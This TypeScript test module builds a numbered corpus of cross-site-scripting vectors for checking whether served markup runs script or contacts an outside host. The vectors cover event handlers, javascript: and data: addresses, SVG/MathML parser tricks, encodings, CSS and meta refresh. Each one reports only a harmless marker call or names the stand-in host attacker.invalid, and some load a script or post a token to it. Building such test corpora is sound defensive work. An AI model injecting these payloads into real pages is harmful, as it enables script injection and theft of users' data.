// Our own corpus of script-injection vectors. Every payload that runs calls `run`, which marks the
// vector as executed; every outside address points at a host that is not ours.

export type VectorGroup =
  | 'event handler'
  | 'address'
  | 'svg and mathml'
  | 'broken markup'
  | 'encoded'
  | 'css'
  | 'document'
  | 'script'

/**
 * One payload with the number it reports. Objects are built only by the map behind `vectors`,
 * which keeps `n` and the number inside `text` equal. answers.ts adds `n` to its served set and
 * sends `text`, so a served number can be compared with the number an execution reports.
 */
export interface Vector {
  /** 1-based, the number its payload reports. */
  n: number
  /**
   * A label taken from the first item of the entry. Neither the payload nor its number is derived
   * from it, so a rename changes nothing that is sent.
   */
  name: string
  /**
   * Comes from the pair in `groups` that holds the entry's list, so an entry belongs to a group by
   * the list it stands in.
   */
  group: VectorGroup
  /** Markup or text as a server answer would carry it. */
  text: string
  /** Also fit for a field that holds an address (a picture, a video, a page). */
  address: boolean
}

/** The host every outside address of the corpus names. */
export const OUTSIDE_HOST = 'attacker.invalid'
/**
 * Derived from `OUTSIDE_HOST` so that the payloads, the `outsideAddresses` filter and the route
 * that drops requests in watch.ts all follow one name. The `.invalid` ending is reserved and never
 * resolves, so a request that escapes the route still reaches no real server.
 */
const OUT = `http://${OUTSIDE_HOST}`

/**
 * Builds a payload around `run`, which is the source text of a call and not a function. Many
 * entries put it into quoted attributes, and some into unquoted ones, without escaping it, so it
 * must hold no quote, space or angle bracket. `__hostileRan.push(7)` meets this. Entries that only
 * load something from outside ignore the argument.
 */
type Make = (run: string) => string
/**
 * The third item marks a payload that is a bare address and can replace a whole address field.
 * Left out, it becomes `address: false`, and the payload is then used for text fields only.
 */
type Entry = [name: string, make: Make, address?: 'address']

/**
 * Pads to two digits because a percent escape needs exactly two: `<` becomes `%3c` and a newline
 * `%0a`. It encodes character codes and not UTF-8 bytes, so it is right for ASCII input only,
 * which is all the corpus gives it.
 */
const percent = (text: string) =>
  [...text].map((c) => '%' + c.charCodeAt(0).toString(16).padStart(2, '0')).join('')
/**
 * `j` becomes `&#106;`. An HTML parser decodes such references in an attribute value before the
 * value is used as a script or an address, so the payload still works although its plain spelling
 * is absent from the markup.
 */
const decimal = (text: string) => [...text].map((c) => `&#${c.charCodeAt(0)};`).join('')
/**
 * `j` becomes `&#x6a;`. No padding is needed, since the semicolon ends the reference.
 */
const hex = (text: string) => [...text].map((c) => `&#x${c.charCodeAt(0).toString(16)};`).join('')
const unicode = (text: string) =>
  [...text].map((c) => '\\u' + c.charCodeAt(0).toString(16).padStart(4, '0')).join('')
/**
 * Uses Node's `Buffer`, so the corpus has to be built in the test process and not inside the page.
 */
const base64 = (text: string) => Buffer.from(text).toString('base64')

/**
 * Payloads whose script sits in an event attribute. Many fire by themselves through loading,
 * failing or autofocus; the click and pointer ones wait for the journey, and the `div` covers the
 * whole window so that a pointer over the page meets it. The animation one needs keyframes named
 * `spin` in the page, and the transition one a change of colour. The form is sent with
 * `requestSubmit()` because `submit()` would not fire `onsubmit`.
 */
const eventHandlers: Entry[] = [
  ['img onerror', (r) => `<img src=x onerror="${r}">`],
  ['img onerror without quotes', (r) => `<img src=x onerror=${r}>`],
  [
    'img onload of a data picture',
    (r) => `<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onload="${r}">`,
  ],
  ['svg onload', (r) => `<svg onload="${r}"></svg>`],
  ['body onload', (r) => `<body onload="${r}">`],
  ['body onpageshow', (r) => `<body onpageshow="${r}">`],
  ['input autofocus onfocus', (r) => `<input autofocus onfocus="${r}">`],
  ['select autofocus onfocus', (r) => `<select autofocus onfocus="${r}"></select>`],
  ['textarea autofocus onfocus', (r) => `<textarea autofocus onfocus="${r}"></textarea>`],
  ['keygen-like button onfocus', (r) => `<button autofocus onfocus="${r}">x</button>`],
  ['details ontoggle', (r) => `<details open ontoggle="${r}"><summary>x</summary></details>`],
  ['video onerror', (r) => `<video src=x onerror="${r}"></video>`],
  ['video source onerror', (r) => `<video><source src=x onerror="${r}"></video>`],
  ['audio onerror', (r) => `<audio src=x onerror="${r}"></audio>`],
  ['marquee onstart', (r) => `<marquee onstart="${r}">x</marquee>`],
  ['div onmouseover', (r) => `<div onmouseover="${r}" style="position:fixed;inset:0">x</div>`],
  ['a onclick', (r) => `<a onclick="${r}">x</a>`],
  ['p onanimationstart', (r) => `<p style="animation:spin 1s" onanimationstart="${r}">x</p>`],
  ['div ontransitionend', (r) => `<div style="transition:color 1s" ontransitionend="${r}">x</div>`],
  ['iframe onload', (r) => `<iframe onload="${r}"></iframe>`],
  ['object onerror', (r) => `<object data=x onerror="${r}"></object>`],
  ['track onerror', (r) => `<video><track src=x onerror="${r}"></video>`],
  ['img srcset onerror', (r) => `<img srcset="x 1x" onerror="${r}">`],
  [
    'picture source onerror',
    (r) => `<picture><source srcset=x><img src=x onerror="${r}"></picture>`,
  ],
  [
    'form onsubmit with autofocus',
    (r) => `<form onsubmit="${r}"><input autofocus onfocus="this.form.requestSubmit()"></form>`,
  ],
  ['contenteditable onfocus', (r) => `<div contenteditable autofocus onfocus="${r}">x</div>`],
  ['handler split by slash', (r) => `<img/src=x/onerror=${r}>`],
  ['handler after newline', (r) => `<img src=x\nonerror="${r}">`],
  ['upper-case handler', (r) => `<IMG SRC=x ONERROR="${r}">`],
  ['handler on unknown tag', (r) => `<x-card tabindex=1 autofocus onfocus="${r}">x</x-card>`],
]

/**
 * The entries marked 'address' are bare values for an address field; the rest wrap an address in
 * markup and go into texts. URL parsing drops leading spaces and control characters, and tabs and
 * newlines anywhere, so `java\tscript:` still names the javascript scheme. A value starting with
 * `//` or two backslashes takes the page's scheme. One starting with `@` matters when code glues
 * it to a server's origin: the server's name then becomes a user name and the outside host the
 * real one.
 */
const addresses: Entry[] = [
  ['javascript: address', (r) => `javascript:${r}`, 'address'],
  ['javascript: with spaces before', (r) => `  javascript:${r}`, 'address'],
  ['JaVaScRiPt: in mixed case', (r) => `JaVaScRiPt:${r}`, 'address'],
  ['javascript: with a tab inside', (r) => `java\tscript:${r}`, 'address'],
  ['javascript: with a newline inside', (r) => `java\nscript:${r}`, 'address'],
  ['javascript: after a null byte', (r) => `\u0000javascript:${r}`, 'address'],
  ['vbscript: address', () => `vbscript:msgbox(1)`, 'address'],
  ['data: page address', (r) => `data:text/html,<script>${r}</script>`, 'address'],
  [
    'data: page in base64',
    (r) => `data:text/html;base64,${base64(`<script>${r}</script>`)}`,
    'address',
  ],
  [
    'data: svg picture with a script',
    (r) => `data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="${r}"/>`,
    'address',
  ],
  ['outside picture address', () => `${OUT}/picture.png`, 'address'],
  ['outside address without a scheme', () => `//${OUTSIDE_HOST}/picture.png`, 'address'],
  ['outside host behind a user name', () => `@${OUTSIDE_HOST}/picture.png`, 'address'],
  ['outside address behind backslashes', () => `\\\\${OUTSIDE_HOST}/picture.png`, 'address'],
  ['a href javascript:', (r) => `<a href="javascript:${r}">x</a>`],
  ['a href javascript: in entities', (r) => `<a href="${decimal('javascript:')}${r}">x</a>`],
  ['a href data: page', (r) => `<a href="data:text/html,<script>${r}</script>">x</a>`],
  ['a href vbscript:', () => `<a href="vbscript:msgbox(1)">x</a>`],
  ['iframe src javascript:', (r) => `<iframe src="javascript:${r}"></iframe>`],
  ['iframe src data:', (r) => `<iframe src="data:text/html,<script>${r}</script>"></iframe>`],
  ['iframe srcdoc', (r) => `<iframe srcdoc="<script>${r}</script>"></iframe>`],
  ['iframe srcdoc in entities', (r) => `<iframe srcdoc="&lt;img src=x onerror=${r}&gt;"></iframe>`],
  ['form action javascript:', (r) => `<form action="javascript:${r}"><button>x</button></form>`],
  [
    'button formaction javascript:',
    (r) => `<form><button formaction="javascript:${r}">x</button></form>`,
  ],
  [
    'input formaction javascript:',
    (r) => `<form><input type=submit formaction="javascript:${r}"></form>`,
  ],
  ['embed src javascript:', (r) => `<embed src="javascript:${r}">`],
  ['object data javascript:', (r) => `<object data="javascript:${r}"></object>`],
  ['img src outside', () => `<img src="${OUT}/pixel.png">`],
  ['img srcset outside', () => `<img srcset="${OUT}/pixel.png 2x">`],
  ['video poster outside', () => `<video poster="${OUT}/poster.png"></video>`],
  ['audio src outside', () => `<audio src="${OUT}/sound.mp3" autoplay></audio>`],
  [
    'area href javascript:',
    (r) => `<map name=m><area href="javascript:${r}" shape=default></map><img usemap=#m src=x>`,
  ],
]

/**
 * These depend on HTML parsing changing inside `svg` and `math`. A `style` in HTML holds plain
 * text, but within `svg` its content is parsed as tags, so the `img` there becomes a real element.
 * The `animate` and `set` entries give the link its address after parsing, so no `href` stands on
 * the `a` itself. In the `use` entry the inner document has single quotes because the outer
 * attribute takes the double ones.
 */
const svgAndMathml: Entry[] = [
  ['svg script', (r) => `<svg><script>${r}</script></svg>`],
  [
    'svg animate onbegin',
    (r) => `<svg><animate onbegin="${r}" attributeName=x dur=1s></animate></svg>`,
  ],
  [
    'svg animate to javascript: href',
    (r) =>
      `<svg><a><animate attributeName=href values="javascript:${r}"/><text x=20 y=20>x</text></a></svg>`,
  ],
  [
    'svg set href to javascript:',
    (r) =>
      `<svg><a><set attributeName=href to="javascript:${r}"/><text x=20 y=20>x</text></a></svg>`,
  ],
  [
    'svg a xlink:href',
    (r) => `<svg><a xlink:href="javascript:${r}"><text x=20 y=20>x</text></a></svg>`,
  ],
  [
    'svg foreignObject',
    (r) => `<svg><foreignObject><img src=x onerror="${r}"></foreignObject></svg>`,
  ],
  [
    'svg use of a data document',
    (r) =>
      `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='${r}'/></svg>#x"/></svg>`,
  ],
  ['svg use of an outside document', () => `<svg><use href="${OUT}/sprite.svg#x"/></svg>`],
  ['svg image onerror', (r) => `<svg><image href=x onerror="${r}"/></svg>`],
  ['svg style breakout', (r) => `<svg><style><img src=x onerror="${r}"></style></svg>`],
  ['svg title breakout', (r) => `<svg><title><img src=x onerror="${r}"></title></svg>`],
  ['svg handler in upper case', (r) => `<SVG ONLOAD="${r}">`],
  [
    'math mtext mglyph style',
    (r) => `<math><mtext><table><mglyph><style><img src=x onerror="${r}">`,
  ],
  [
    'math mtext h1 breakout',
    (r) =>
      `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src=x onerror=${r}>">`,
  ],
  [
    'math annotation-xml',
    (r) =>
      `<math><annotation-xml encoding="text/html"><img src=x onerror="${r}"></annotation-xml></math>`,
  ],
  [
    'math maction xlink:href',
    (r) => `<math><maction actiontype=statusline xlink:href="javascript:${r}">x</maction></math>`,
  ],
  [
    'svg in math namespace confusion',
    (r) => `<math><mi><svg><style><img src=x onerror="${r}"></style></svg></mi></math>`,
  ],
  ['svg desc mutation', (r) => `<svg></p><style><a id="</style><img src=x onerror=${r}>">`],
]

/**
 * The odd nesting and missing ends are the point, so don't tidy them. In the textarea entry, for
 * example, the content is raw text: the first `</textarea>` closes it even though it looks like
 * part of a quoted `title`, and the `img` behind it becomes real. The two unclosed entries lack a
 * final `>` and rely on whatever text follows, such as the next vector when answers.ts joins
 * several with spaces.
 */
const brokenMarkup: Entry[] = [
  ['unclosed img', (r) => `<img src=x onerror="${r}"`],
  ['unclosed attribute quote', (r) => `<img src="x onerror=${r}//`],
  ['comment breakout', (r) => `<!--><img src=x onerror="${r}">-->`],
  ['comment in attribute', (r) => `<a title="<!--"><img src=x onerror="${r}">--></a>`],
  ['cdata in html', (r) => `<![CDATA[><img src=x onerror="${r}">]]>`],
  [
    'noscript breakout',
    (r) => `<noscript><p title="</noscript><img src=x onerror=${r}>"></noscript>`,
  ],
  ['template content', (r) => `<template><img src=x onerror="${r}"></template>`],
  [
    'textarea breakout',
    (r) => `<textarea><img title="</textarea><img src=x onerror=${r}>"></textarea>`,
  ],
  ['title breakout', (r) => `<title><img title="</title><img src=x onerror=${r}>"></title>`],
  ['xmp breakout', (r) => `<xmp><img title="</xmp><img src=x onerror=${r}>"></xmp>`],
  [
    'noembed breakout',
    (r) => `<noembed><img title="</noembed><img src=x onerror=${r}>"></noembed>`,
  ],
  ['nested forms', (r) => `<form><form><img src=x onerror="${r}"></form></form>`],
  ['table foster parenting', (r) => `<table><img src=x onerror="${r}"><tr><td>x</td></tr></table>`],
  ['select in select', (r) => `<select><template><img src=x onerror="${r}"></template></select>`],
  [
    'double-parse mutation',
    (r) => `<svg></p><title><a id="</title><img src=x onerror=${r}>"></a></title></svg>`,
  ],
  ['tag in tag name', (r) => `<img<img src=x onerror="${r}">>`],
  ['processing instruction', (r) => `<?xml version="1.0"?><img src=x onerror="${r}">`],
  ['closing tag with attributes', (r) => `</p onclick="${r}"><img src=x onerror="${r}">`],
]

/**
 * Each entry needs some decoding step before it becomes active, by the HTML parser, by the URL
 * parser or by code that decodes a text once too often. The unicode entry rebuilds the call itself
 * and takes the number from `run` by removing all non-digits, so `__hostileRan.push(106)` gives
 * 106; a digit in that global's name would corrupt it. The full-width brackets are plain text
 * unless something normalises them to ASCII.
 */
const encoded: Entry[] = [
  ['escaped markup as text', (r) => `&lt;img src=x onerror=${r}&gt;`],
  ['decimal entities in a handler', (r) => `<img src=x onerror="${decimal(r)}">`],
  ['hex entities in a handler', (r) => `<img src=x onerror="${hex(r)}">`],
  [
    'entities without semicolons',
    (r) => `<a href="&#106&#97&#118&#97&#115&#99&#114&#105&#112&#116&#58${r}">x</a>`,
  ],
  ['hex entities in javascript:', (r) => `<a href="${hex('javascript:')}${r}">x</a>`],
  ['percent-encoded javascript: text', (r) => `javascript:${percent(r)}`, 'address'],
  ['percent-encoded markup', (r) => percent(`<img src=x onerror=${r}>`)],
  [
    'unicode escapes in a handler',
    (r) => `<img src=x onerror="${unicode('__hostileRan')}.push(${r.replace(/\D/g, '')})">`,
  ],
  ['null byte inside a tag', (r) => `<im\u0000g src=x onerror="${r}">`],
  ['null byte inside javascript:', (r) => `<a href="java\u0000script:${r}">x</a>`],
  ['tab inside javascript: in a link', (r) => `<a href="jav&#x09;ascript:${r}">x</a>`],
  ['newline entity inside javascript:', (r) => `<a href="jav&#x0A;ascript:${r}">x</a>`],
  ['mixed-case script tag', (r) => `<ScRiPt>${r}</sCrIpT>`],
  ['full-width brackets', (r) => `＜script＞${r}＜/script＞`],
  ['overlong utf-8 bracket text', (r) => `%C0%BCscript%C0%BE${r}%C0%BC/script%C0%BE`],
]

/**
 * Several entries run nothing and show only as a request to the outside host. The font entry also
 * styles a paragraph with the font, since browsers fetch a declared font only once text uses it.
 * In the escaped entry the doubled backslashes leave `\75\72\6c` in the text, which CSS reads as
 * `url`.
 */
const css: Entry[] = [
  ['style expression()', (r) => `<div style="width:expression(${r})">x</div>`],
  ['style url(javascript:)', (r) => `<div style="background:url('javascript:${r}')">x</div>`],
  ['style outside url()', () => `<div style="background-image:url(${OUT}/bg.png)">x</div>`],
  [
    'style outside font',
    () =>
      `<style>@font-face{font-family:x;src:url(${OUT}/font.woff)}p{font-family:x}</style><p>x</p>`,
  ],
  ['style element @import', () => `<style>@import url(${OUT}/sheet.css);</style>`],
  ['style element outside background', () => `<style>body{background:url(${OUT}/bg.png)}</style>`],
  ['style element breakout', (r) => `<style></style><img src=x onerror="${r}"></style>`],
  ['style -moz-binding', () => `<div style="-moz-binding:url(${OUT}/xbl.xml#x)">x</div>`],
  ['style with escaped url', () => `<div style="background:\\75\\72\\6c(${OUT}/bg.png)">x</div>`],
  ['link stylesheet outside', () => `<link rel=stylesheet href="${OUT}/sheet.css">`],
  ['link preload outside', () => `<link rel=preload as=image href="${OUT}/pixel.png">`],
]

/**
 * Tags that act on the whole page or lead out of it. `base` redirects relative addresses that come
 * after it, and `meta` refresh navigates without a tap, while the form and the `ping` link send
 * nothing until they are used.
 */
const documentTags: Entry[] = [
  ['base href', () => `<base href="${OUT}/">`],
  ['base href javascript:', (r) => `<base href="javascript:${r}//">`],
  ['meta refresh', () => `<meta http-equiv="refresh" content="0;url=${OUT}/">`],
  [
    'meta refresh javascript:',
    (r) => `<meta http-equiv="refresh" content="0;url=javascript:${r}">`,
  ],
  [
    'meta refresh data:',
    (r) => `<meta http-equiv="refresh" content="0;url=data:text/html,<script>${r}</script>">`,
  ],
  ['iframe outside', () => `<iframe src="${OUT}/page"></iframe>`],
  ['frameset', (r) => `<frameset onload="${r}"><frame src="${OUT}/page"></frameset>`],
  ['object outside', () => `<object data="${OUT}/movie.swf"></object>`],
  ['embed outside', () => `<embed src="${OUT}/movie.swf">`],
  [
    'form to outside',
    () =>
      `<form action="${OUT}/steal" method=post><input name=token value=x><button>提交</button></form>`,
  ],
  ['portal outside', () => `<portal src="${OUT}/page"></portal>`],
  ['a ping outside', () => `<a href="${OUT}/" ping="${OUT}/ping">x</a>`],
]

/**
 * Scripts inserted through `innerHTML` don't run, so these matter where the text is parsed as part
 * of a document or its scripts are created anew. The split entry becomes a whole `script` element
 * once a filter removes the inner tags in a single pass. In the comment entry the newline is
 * needed: JavaScript treats `<!--` as a comment up to the end of the line, which would otherwise
 * swallow the call.
 */
const scripts: Entry[] = [
  ['script', (r) => `<script>${r}</script>`],
  ['script src outside', () => `<script src="${OUT}/x.js"></script>`],
  ['script src data:', (r) => `<script src="data:text/javascript,${r}"></script>`],
  ['script of module type', (r) => `<script type=module>${r}</script>`],
  ['script with a space in its end tag', (r) => `<script>${r}</script >`],
  ['script in a comment of a script', (r) => `<script><!--\n${r}//--></script>`],
  ['script split by an inner tag', (r) => `<scr<script>ipt>${r}</scr</script>ipt>`],
  ['script of an unknown type', (r) => `<script type="text/x-whatever">${r}</script>`],
  ['script with a null in its name', (r) => `<scr\u0000ipt>${r}</script>`],
  ['script in svg xlink:href', (r) => `<svg><script xlink:href="data:,${r}"></script></svg>`],
  ['script without an end tag', (r) => `<script>${r}`],
]

/**
 * The order of the groups, and of the entries in each, fixes the vector numbers. Inserting an
 * entry renumbers all that follow and moves them to other fields in the spread mode of answers.ts;
 * adding at the end of the last list keeps the existing numbers.
 */
const groups: [VectorGroup, Entry[]][] = [
  ['event handler', eventHandlers],
  ['address', addresses],
  ['svg and mathml', svgAndMathml],
  ['broken markup', brokenMarkup],
  ['encoded', encoded],
  ['css', css],
  ['document', documentTags],
  ['script', scripts],
]

/** What a payload does when it runs: reports its vector's number to the journey. */
export const runOf = (n: number): string => `__hostileRan.push(${n})`

/**
 * Numbers are given after flattening, so they run on across groups and stay unique. The first list
 * has 30 entries, so the first address entry has index 30, gets `n` 31 and the text
 * `javascript:__hostileRan.push(31)`. The texts are made once, when the module loads, so `runOf`
 * has to be defined above this line.
 */
export const vectors: Vector[] = groups
  .flatMap(([group, entries]) => entries.map((entry) => ({ group, entry })))
  .map(({ group, entry: [name, make, address] }, index) => ({
    n: index + 1,
    name,
    group,
    text: make(runOf(index + 1)),
    address: address === 'address',
  }))

/** The vectors fit for an address field. */
export const addressVectors = vectors.filter((vector) => vector.address)

/** The address vectors that name the outside host: each must stay unfetched wherever it lands. */
export const outsideAddresses = addressVectors.filter((vector) =>
  vector.text.includes(OUTSIDE_HOST),
)
